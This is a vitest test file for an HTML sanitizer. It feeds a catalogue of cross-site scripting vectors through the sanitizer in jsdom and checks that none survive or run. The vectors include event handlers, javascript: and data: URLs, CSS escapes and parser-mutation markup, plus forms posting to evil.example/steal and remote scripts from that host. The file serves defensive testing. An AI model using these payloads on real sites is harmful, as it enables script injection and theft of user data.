/*
 * Puts a corpus of script-carrying markup through `insertFragment` in jsdom and checks that none
 * of it stays or runs. Each entry is judged twice: a scan of the resulting tree lists forbidden
 * elements and attributes, then synthetic events and clicks try to set off whatever is left while
 * a spy listens. A second suite inserts the entries flagged `runsRaw` without sanitizing and
 * expects the spy to be called, so a quiet first suite cannot come from a harness that hears
 * nothing. Both suites share `spy` and `box`, renewed before each test, and must await `provoke`
 * before reading the spy.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import type { Mock } from 'vitest';
import { insertFragment } from './fragment';

/** Inline handlers and scripts run in jsdom's own global, not in the test's. */
const scriptGlobal = (globalThis as unknown as { jsdom: { window: Record<string, unknown> } }).jsdom.window;

/**
 * `html` is inserted exactly as written, and `name` fills `$name` in the test titles. Leaving out
 * `runsRaw` claims nothing about raw behaviour; it only keeps the entry out of the harness suite.
 */
interface Vector {
  readonly name: string;
  readonly html: string;
  /** Runs when inserted without sanitizing, which proves that the harness would notice. */
  readonly runsRaw?: true;
}

/**
 * Holds no quotes or spaces, so it fits unchanged into double-quoted attributes and into a
 * single-quoted CSS `url('...')`.
 */
const E = 'javascript:__xss(1)';
/**
 * Calls through `parent` because the script would run in a nested document, whose own window has
 * no `__xss`. It must stay free of double quotes, since it is pasted into double-quoted
 * attributes.
 */
const PAYLOAD_HTML = '<script>parent.__xss(1)</script>';
const B64_HTML = 'PHNjcmlwdD5wYXJlbnQuX194c3MoMSk8L3NjcmlwdD4=';

/**
 * Entries that depend on a script's `src` or `href` cannot carry `runsRaw`: `insertRaw` copies
 * only a script's text, so they would become empty scripts.
 */
const scripts: Vector[] = [
  { name: 'plain script', html: '<script>__xss(1)</script>', runsRaw: true },
  { name: 'mixed case', html: '<ScRiPt>__xss(1)</sCrIpT>', runsRaw: true },
  { name: 'external source', html: '<SCRIPT SRC=//evil.example/x.js></SCRIPT>' },
  { name: 'slash for space', html: '<script/xss>__xss(1)</script>', runsRaw: true },
  { name: 'newline in tag', html: '<script\n>__xss(1)</script\n>', runsRaw: true },
  { name: 'extra open bracket', html: '<<script>__xss(1);//<</script>', runsRaw: true },
  { name: 'split by an inner script', html: '<scr<script>ipt>__xss(1)</scr</script>ipt>' },
  { name: 'typed', html: '<script type="text/javascript">__xss(1)</script>', runsRaw: true },
  { name: 'inside svg', html: '<svg><script>__xss(1)</script></svg>' },
  { name: 'svg script by address', html: '<svg><script href="data:,__xss(1)"></script></svg>' },
  { name: 'svg script by xlink', html: '<svg><script xlink:href="data:,__xss(1)"></script></svg>' },
  { name: 'inside math', html: '<math><script>__xss(1)</script></math>' },
];

/**
 * The parser decodes entities before a handler is compiled, so `&#95;&#95;xss(1)` is `__xss(1)`,
 * and a leading `javascript:` inside a handler is just a statement label. The `onclick` entry gets
 * as far as `record`, which binds nothing because `__xss` is not an own property of the page
 * functions.
 */
const handlers: Vector[] = [
  { name: 'img onerror', html: '<img src=x onerror=__xss(1)>', runsRaw: true },
  { name: 'img onerror, mixed case', html: '<img src=x OnErRoR="__xss(1)">', runsRaw: true },
  { name: 'img onerror, slashes', html: '<img/src/onerror=__xss(1)>', runsRaw: true },
  { name: 'img onerror with a label', html: '<img src=x onerror="javascript:__xss(1)">', runsRaw: true },
  { name: 'img onerror, entity encoded', html: '<img src=x onerror="&#95;&#95;xss(1)">', runsRaw: true },
  { name: 'svg onload', html: '<svg onload=__xss(1)></svg>', runsRaw: true },
  { name: 'svg child onload', html: '<svg><g onload="__xss(1)"></g></svg>' },
  { name: 'body onload', html: '<body onload=__xss(1)><p>x</p></body>' },
  {
    name: 'details ontoggle',
    html: '<details open ontoggle=__xss(1)><summary>x</summary></details>',
    runsRaw: true,
  },
  { name: 'video onerror', html: '<video src=x onerror=__xss(1)></video>', runsRaw: true },
  { name: 'video source onerror', html: '<video><source src=x onerror=__xss(1)></video>' },
  { name: 'audio onerror', html: '<audio src=x onerror=__xss(1)></audio>', runsRaw: true },
  { name: 'input autofocus onfocus', html: '<input autofocus onfocus=__xss(1)>', runsRaw: true },
  { name: 'select autofocus onfocus', html: '<select autofocus onfocus=__xss(1)></select>', runsRaw: true },
  { name: 'div onmouseover', html: '<div onmouseover="__xss(1)">x</div>', runsRaw: true },
  { name: 'onclick of no page function', html: '<div onclick="__xss(1)">x</div>', runsRaw: true },
  { name: 'marquee onstart', html: '<marquee onstart=__xss(1)>x</marquee>' },
  { name: 'animation handler', html: '<div style="animation:x 1s" onanimationstart=__xss(1)>x</div>' },
];

/**
 * Covers the spellings a browser normalizes: in `jav&#x09;ascript:` the entity becomes a tab,
 * which `browserAddress` removes, leaving `javascript:`. An HTML link then has its call parsed but
 * not bound, as `__xss` is no page function; `area` and SVG links lose the address without any
 * parsing. `bigsrc` relies on `ALLOWED_ADDRESS`: the letters of `javascript` are followed by a
 * colon, which its last alternative excludes, so nothing matches.
 */
const scriptAddresses: Vector[] = [
  { name: 'link', html: `<a href="${E}">x</a>`, runsRaw: true },
  { name: 'link, mixed case', html: '<a href="JaVaScRiPt:__xss(1)">x</a>', runsRaw: true },
  { name: 'link, decimal entity', html: '<a href="&#106;avascript:__xss(1)">x</a>', runsRaw: true },
  {
    name: 'link, hex entities',
    html: '<a href="&#x6A;&#x61;&#x76;&#x61;script&colon;__xss(1)">x</a>',
    runsRaw: true,
  },
  { name: 'link, entity tab', html: '<a href="jav&#x09;ascript:__xss(1)">x</a>', runsRaw: true },
  { name: 'link, raw tab and newline', html: '<a href="java\tscr\nipt:__xss(1)">x</a>', runsRaw: true },
  { name: 'link, leading controls', html: '<a href=" &#1;&#14; javascript:__xss(1)">x</a>', runsRaw: true },
  { name: 'link, entity colon', html: '<a href="javascript&#58;__xss(1)">x</a>', runsRaw: true },
  { name: 'link, vbscript', html: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'area', html: `<map name=m><area href="${E}" shape=rect coords=0,0,9,9></map>`, runsRaw: true },
  { name: 'img src', html: `<img src="${E}">` },
  { name: 'iframe src', html: `<iframe src="${E}"></iframe>` },
  { name: 'object data', html: `<object data="${E}"></object>` },
  { name: 'embed src', html: `<embed src="${E}">` },
  { name: 'svg link', html: `<svg><a href="${E}"><text>x</text></a></svg>` },
  { name: 'svg xlink', html: `<svg><a xlink:href="${E}"><text>x</text></a></svg>` },
  { name: 'img srcset', html: '<img src="s.png" srcset="s.png 1x, javascript:__xss(1) 2x">' },
  { name: 'large picture address', html: `<img class="clubimgpic" src="s.png" bigsrc="${E}">` },
];

/**
 * `image/svg+xml` is not among the raster types, so even an `img` loses such a source. The entry
 * with a leading space needs the trimming in `browserAddress`, because the `data:` test is
 * anchored at the start. No entry here has `runsRaw`, so the tree scan carries most of the proof.
 */
const dataAddresses: Vector[] = [
  { name: 'link to html', html: `<a href="data:text/html,${PAYLOAD_HTML}">x</a>` },
  { name: 'link to base64 html', html: `<a href="data:text/html;base64,${B64_HTML}">x</a>` },
  { name: 'link with leading space', html: `<a href=" data:text/html,${PAYLOAD_HTML}">x</a>` },
  { name: 'iframe', html: `<iframe src="data:text/html,${PAYLOAD_HTML}"></iframe>` },
  { name: 'object', html: `<object data="data:text/html;base64,${B64_HTML}"></object>` },
  { name: 'embed svg', html: '<embed src="data:image/svg+xml,<svg onload=parent.__xss(1)>">' },
  { name: 'img svg', html: '<img src="data:image/svg+xml,<svg onload=__xss(1)></svg>">' },
  { name: 'img html', html: `<img src="data:text/html,${PAYLOAD_HTML}">` },
  { name: 'img srcset', html: `<img src="s.png" srcset="s.png 1x, data:text/html,${PAYLOAD_HTML} 2x">` },
  { name: 'video', html: `<video src="data:text/html,${PAYLOAD_HTML}"></video>` },
  { name: 'video source', html: `<video><source src="data:text/html,${PAYLOAD_HTML}"></video>` },
  { name: 'svg image', html: '<svg><image href="data:image/svg+xml,<svg onload=__xss(1)>"></image></svg>' },
];

/**
 * In the escaped `srcdoc` the outer parser turns `&lt;img` back into `<img`, so the nested
 * document would receive a real element. The `frameset` entry exercises the branch of `sanitize`
 * that replaces a null result with an empty fragment.
 */
const frames: Vector[] = [
  { name: 'iframe srcdoc', html: `<iframe srcdoc="${PAYLOAD_HTML}"></iframe>` },
  {
    name: 'iframe srcdoc, escaped',
    html: '<iframe srcdoc="&lt;img src=x onerror=parent.__xss(1)&gt;"></iframe>',
  },
  {
    name: 'object',
    html: '<object data="//evil.example/x.swf" type="application/x-shockwave-flash"></object>',
  },
  { name: 'embed', html: '<embed src="//evil.example/x.swf">' },
  { name: 'frameset', html: `<frameset><frame src="${E}"></frameset>` },
  { name: 'applet', html: '<applet code="X.class" codebase="//evil.example/"></applet>' },
];

/**
 * The doubled backslashes are JavaScript escapes, so the CSS holds `\65 xpression(`. Hex 65 is the
 * letter `e` and the space after it belongs to the escape, which gives `expression(` once decoded.
 * Likewise `\72 ` gives `r` and `\6a ` gives `j`. The entry split by a comment needs comments
 * removed before the match.
 */
const styles: Vector[] = [
  // Behind other markup: a leading style element would be moved into the head by the parser.
  { name: 'style element', html: '<p>x</p><style>@import "//evil.example/x.css";</style>' },
  { name: 'style element with script url', html: `<p>x</p><style>p{background:url("${E}")}</style>` },
  { name: 'style in svg', html: `<svg><style>rect{fill:url("${E}")}</style></svg>` },
  { name: 'expression()', html: '<div style="width:expression(__xss(1))">x</div>' },
  { name: 'expression() split by a comment', html: '<div style="width:ex/**/pression(__xss(1))">x</div>' },
  { name: 'expression() in CSS escapes', html: '<div style="width:\\65 xpression(__xss(1))">x</div>' },
  { name: 'url(javascript:)', html: `<div style="background:url(${E})">x</div>` },
  { name: 'url(javascript:), quoted', html: `<div style="background:url('${E}')">x</div>` },
  { name: 'url() in CSS escapes', html: '<div style="background:u\\72 l(\\6a avascript:__xss(1))">x</div>' },
  { name: 'url(data:text/html)', html: `<div style="background:url(data:text/html,x)">x</div>` },
  { name: 'behavior', html: '<div style="behavior:url(//evil.example/x.htc)">x</div>' },
  { name: '-moz-binding', html: '<div style="-moz-binding:url(//evil.example/x.xml#x)">x</div>' },
];

/**
 * Forms, inputs and buttons may stay; what has to go is `action` and `formaction`. The `base`
 * entries carry a relative link because a surviving `base` would change where that link leads.
 */
const documentLevel: Vector[] = [
  { name: 'meta refresh to script', html: '<meta http-equiv="refresh" content="0;url=javascript:__xss(1)">' },
  {
    name: 'meta refresh to data',
    html: `<meta http-equiv="refresh" content="0;url=data:text/html,${PAYLOAD_HTML}">`,
  },
  { name: 'base to script', html: '<base href="javascript:__xss(1)//"><a href="x">x</a>' },
  { name: 'base elsewhere', html: '<base href="//evil.example/"><a href="x">x</a>' },
  { name: 'stylesheet link', html: '<link rel="stylesheet" href="//evil.example/x.css">' },
  {
    name: 'form posting elsewhere',
    html: '<form action="//evil.example/steal" method="post"><input name="p"></form>',
  },
  { name: 'form action script', html: `<form action="${E}"><button>go</button></form>` },
  { name: 'formaction', html: '<form><button formaction="//evil.example/steal">go</button></form>' },
  { name: 'formaction script', html: `<form><input type="submit" formaction="${E}"></form>` },
];

/**
 * Animation elements can write an attribute after sanitizing, so the script address sits in
 * `values` or `to`, where a check on `href` alone would not see it. `animateTransform` is not in
 * `FORBIDDEN_ELEMENTS`; the scan notices it through the address in `values`.
 */
const svgTricks: Vector[] = [
  { name: 'use of external svg', html: '<svg><use href="//evil.example/x.svg#a"></use></svg>' },
  {
    name: 'use of data svg',
    html: '<svg><use xlink:href="data:image/svg+xml,<svg id=a onload=__xss(1)>#a"/></svg>',
  },
  { name: 'animate onbegin', html: '<svg><animate onbegin=__xss(1) attributeName=x dur=1s></animate></svg>' },
  {
    name: 'animate href',
    html: `<svg><a><animate attributeName=href values="${E}"/><text>x</text></a></svg>`,
  },
  { name: 'set href', html: `<svg><a><set attributeName=href to="${E}"/><text>x</text></a></svg>` },
  { name: 'set handler', html: '<svg><set attributeName=onmouseover to=__xss(1) /></svg>' },
  {
    name: 'animateTransform href',
    html: `<svg><a><animateTransform attributeName=href values="${E}"/></a></svg>`,
  },
  { name: 'foreignObject', html: '<svg><foreignObject><img src=x onerror=__xss(1)></foreignObject></svg>' },
];

/**
 * Markup whose meaning depends on the parser's state. With scripting on, `noscript` content is raw
 * text that ends at the first `</noscript>`, even one inside a `title` value, which leaves a live
 * `img` behind it. `--!>` also closes a comment, so the image after it is live. These entries are
 * the main reason the test parses the result a second time.
 */
const mutations: Vector[] = [
  {
    name: 'noscript title',
    html: '<noscript><p title="</noscript><img src=x onerror=__xss(1)>">',
    runsRaw: true,
  },
  { name: 'title element', html: '<title><img src=x onerror=__xss(1)></title>' },
  { name: 'textarea', html: '<textarea><img src=x onerror=__xss(1)></textarea>' },
  {
    name: 'textarea title',
    html: '<textarea><p title="</textarea><img src=x onerror=__xss(1)>"></p></textarea>',
  },
  { name: 'xmp', html: '<xmp><img src=x onerror=__xss(1)></xmp>' },
  { name: 'noembed', html: '<noembed><img title="</noembed><img src=x onerror=__xss(1)>"></noembed>' },
  { name: 'style inside svg p', html: '<svg></p><style><a id="</style><img src=1 onerror=__xss(1)>">' },
  { name: 'mglyph style', html: '<math><mtext><table><mglyph><style><img src=x onerror=__xss(1)>' },
  {
    name: 'form in math',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss(1)>',
  },
  {
    name: 'svg in math textarea',
    html: '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=__xss(1) src=1>">',
  },
  { name: 'annotation-xml', html: '<math><annotation-xml encoding="text/html"><img src=x onerror=__xss(1)>' },
  {
    name: 'svg desc',
    html: '<svg><desc><svg><title><img src=x onerror=__xss(1)></title></svg></desc></svg>',
  },
  { name: 'comment', html: '<!--<img src=x onerror=__xss(1)>-->' },
  { name: 'comment closed oddly', html: '<!-- --!><img src=x onerror=__xss(1)> -->', runsRaw: true },
  { name: 'cdata in html', html: '<![CDATA[<img src=x onerror=__xss(1)>]]>' },
  { name: 'cdata in svg', html: '<svg><![CDATA[</svg><img src=x onerror=__xss(1)>]]></svg>' },
  { name: 'attribute closing a comment', html: '<p title="--><img src=x onerror=__xss(1)>">x</p>' },
  { name: 'template', html: '<template><img src=x onerror=__xss(1)></template>' },
];

/**
 * Both suites read only this table, so a new list of vectors runs nowhere until it is added here.
 * `describe.each` spreads each pair: the title fills `%s` and the list becomes the second
 * argument.
 */
const corpus: [string, Vector[]][] = [
  ['script elements', scripts],
  ['event attributes', handlers],
  ['script addresses', scriptAddresses],
  ['data addresses', dataAddresses],
  ['frames and plug-ins', frames],
  ['styles', styles],
  ['document-level elements and forms', documentLevel],
  ['svg tricks', svgTricks],
  ['mutation markup', mutations],
];

/**
 * Matched against `localName` whatever the attributes or content. `form` is absent on purpose of
 * the scan: a form without its target address is accepted.
 */
const FORBIDDEN_ELEMENTS = new Set([
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'style',
  'meta',
  'base',
  'link',
  'use',
  'animate',
  'set',
  'foreignobject',
  'noscript',
  'noembed',
  'xmp',
]);
/**
 * Reported by name alone, even with an ordinary http address as value. `autofocus` counts because
 * it can trigger a focus handler without the user doing anything.
 */
const FORBIDDEN_ATTRIBUTES = new Set(['action', 'formaction', 'srcdoc', 'srcset', 'autofocus']);

/** Every element, template contents included. */
function elementsOf(root: ParentNode): Element[] {
  // `querySelectorAll` does not enter a template, whose children hang from its separate `content`
  // fragment; the recursion also reaches templates inside templates. The root itself is not
  // returned.
  return [...root.querySelectorAll('*')].flatMap((el) =>
    el instanceof HTMLTemplateElement ? [el, ...elementsOf(el.content)] : [el],
  );
}

/**
 * Gives the text to show in a failure, or undefined when the attribute is acceptable. It shares no
 * code with the policy, so a mistake there is not repeated here. `compact` drops controls and
 * spaces anywhere in the value, more than a browser would, so `jav\tascript:` is seen as
 * `javascript:`.
 */
function attributeProblem(element: Element, { name, value }: Attr): string | undefined {
  // eslint-disable-next-line no-control-regex
  const compact = value.replace(/[\u0000-\u0020\u00a0]/g, '').toLowerCase();
  if (name.startsWith('on') || FORBIDDEN_ATTRIBUTES.has(name)) return name;
  // Not anchored, so it also finds an address inside a longer value, such as
  // `0;url=javascript:__xss(1)` in a `meta` content.
  if (/(?:java|vb)script:/.test(compact)) return `${name}=${value}`;
  // Narrower than the policy, which keeps other raster types too: a vector with a JPEG `data:`
  // source would be reported here until this pattern is widened.
  const rasterImg = element.localName === 'img' && name === 'src' && /^data:image\/png;/.test(compact);
  if (compact.includes('data:') && !rasterImg) return `${name}=${value}`;
  // Any backslash is reported, so CSS escapes need no decoding here. The lookahead accepts `url(`
  // only before `http:` or `https:`, with an optional quote, so `url('https:` passes while
  // `url(//` and `url(data:` do not.
  const styleTrick = /[\\]|expression|behavior|binding|@import|url\((?!['"]?https?:)/;
  if (name === 'style' && styleTrick.test(compact)) return `${name}=${value}`;
  return undefined;
}

/**
 * Returns descriptions rather than a boolean, so a failed comparison with `[]` names each
 * offender. The `?? []` lets `flatMap` drop the acceptable attributes.
 */
function dangersIn(root: ParentNode): string[] {
  return elementsOf(root).flatMap((el) => [
    ...(FORBIDDEN_ELEMENTS.has(el.localName) ? [`<${el.localName}>`] : []),
    ...[...el.attributes].flatMap((attr) => attributeProblem(el, attr) ?? []),
  ]);
}

/** Fires everything a vector could wait for, then lets timers and queued navigations run. */
async function provoke(root: ParentNode): Promise<void> {
  // The list is complete before the first event fires, so a handler that changes the tree does not
  // disturb the loop. Firing by hand means the result does not hang on jsdom loading a picture or
  // running an animation.
  for (const el of elementsOf(root)) {
    for (const type of [
      'load',
      'error',
      'toggle',
      'focus',
      'mouseover',
      'animationstart',
      'begin',
      'start',
    ]) {
      // These events do not bubble, so every element has to get its own.
      el.dispatchEvent(new Event(type));
    }
    // A link's default action follows only a click that is a `MouseEvent`; a plain `Event` of that
    // type would leave script addresses untried.
    el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
  }
  await new Promise((resolve) => setTimeout(resolve, 20));
  // Has to come after all the clicks, because its own link must be the last one queued.
  await navigationsRun();
}

/**
 * jsdom runs a clicked script link two timer turns later, so a busy machine can outlast any fixed
 * wait. A link clicked last is run last: once it has run, every one clicked before it has too.
 */
async function navigationsRun(): Promise<void> {
  const last = document.createElement('a');
  last.href = 'javascript:__navigated()';
  document.body.append(last);
  await new Promise((resolve) => {
    // The resolver must be in jsdom's global before the click, since the address looks the name up
    // there when it runs. It returns undefined, so the navigation does not replace the document.
    // If the link never ran, the promise would stay pending and the test would end by timeout.
    scriptGlobal.__navigated = resolve;
    last.click();
  });
  // The link sits in the body, outside `box`, so the cleanup after each test would not remove it.
  last.remove();
}

/** What a page inserting the markup unchecked would run, scripts included. */
function insertRaw(box: Element, html: string): void {
  // Appending comes first, so that the replacements below land in the live document, where a new
  // script element runs on insertion.
  box.append(document.createRange().createContextualFragment(html));
  for (const old of box.querySelectorAll('script')) {
    const fresh = document.createElement('script');
    // Only the text is carried over; `type`, `src` and other attributes are lost. It is set before
    // `replaceWith`, so the script has its code at the moment it is inserted.
    fresh.textContent = old.textContent;
    old.replaceWith(fresh);
  }
}

let spy: Mock;
let box: HTMLElement;
/**
 * No vector names `plus`, so a call to it would mean that a binding was made from markup that
 * asked for none.
 */
const pageFunctions = { plus: vi.fn() };

beforeEach(() => {
  // A handler looks `__xss` up when it runs, so one left over from an earlier test would call this
  // new spy. The waiting in `provoke` keeps such late calls inside their own test.
  spy = vi.fn();
  scriptGlobal.__xss = spy;
  scriptGlobal.alert = spy;
  box = document.createElement('div');
  // Scripts run only in a connected tree, so the box must be in the document before anything is
  // inserted.
  document.body.append(box);
});

afterEach(() => {
  box.remove();
  // This mock is created once for the whole module, so its calls are cleared, whereas `spy` is
  // simply replaced.
  pageFunctions.plus.mockClear();
});

describe.each(corpus)('%s', (_group, vectors) => {
  it.each(vectors)('$name: nothing runs, nothing dangerous stays', async ({ html }) => {
    insertFragment(box, html, pageFunctions, { openUrl: vi.fn() });
    // Scans before any event fires, so the list shows what insertion left and not what a handler
    // changed. The markup is passed as the failure message.
    expect(dangersIn(box), box.innerHTML).toEqual([]);
    // Page code that re-serializes the markup must not revive anything either.
    const reparsed = document.createElement('div');
    // Attached inside `box` so that `provoke(box)` reaches both copies. It is still empty when
    // `box.innerHTML` is read on the next line: for `<p>x</p>` the copy receives
    // `<p>x</p><div></div>`.
    box.append(reparsed);
    reparsed.innerHTML = box.innerHTML;
    expect(dangersIn(reparsed), reparsed.innerHTML).toEqual([]);

    await provoke(box);
    expect(spy).not.toHaveBeenCalled();
    expect(pageFunctions.plus).not.toHaveBeenCalled();
  });
});

describe('the harness', () => {
  // Gathers the flagged entries from every group, so flagging a vector is enough to have it tried
  // raw.
  const live = corpus.flatMap(([, vectors]) => vectors.filter((v) => v.runsRaw));

  it.each(live)('notices $name when it is inserted unsanitized', async ({ html }) => {
    insertRaw(box, html);
    await provoke(box);
    // Asks for at least one call, not a count: a handler may fire by itself and again through
    // `provoke`.
    expect(spy).toHaveBeenCalled();
  });
});
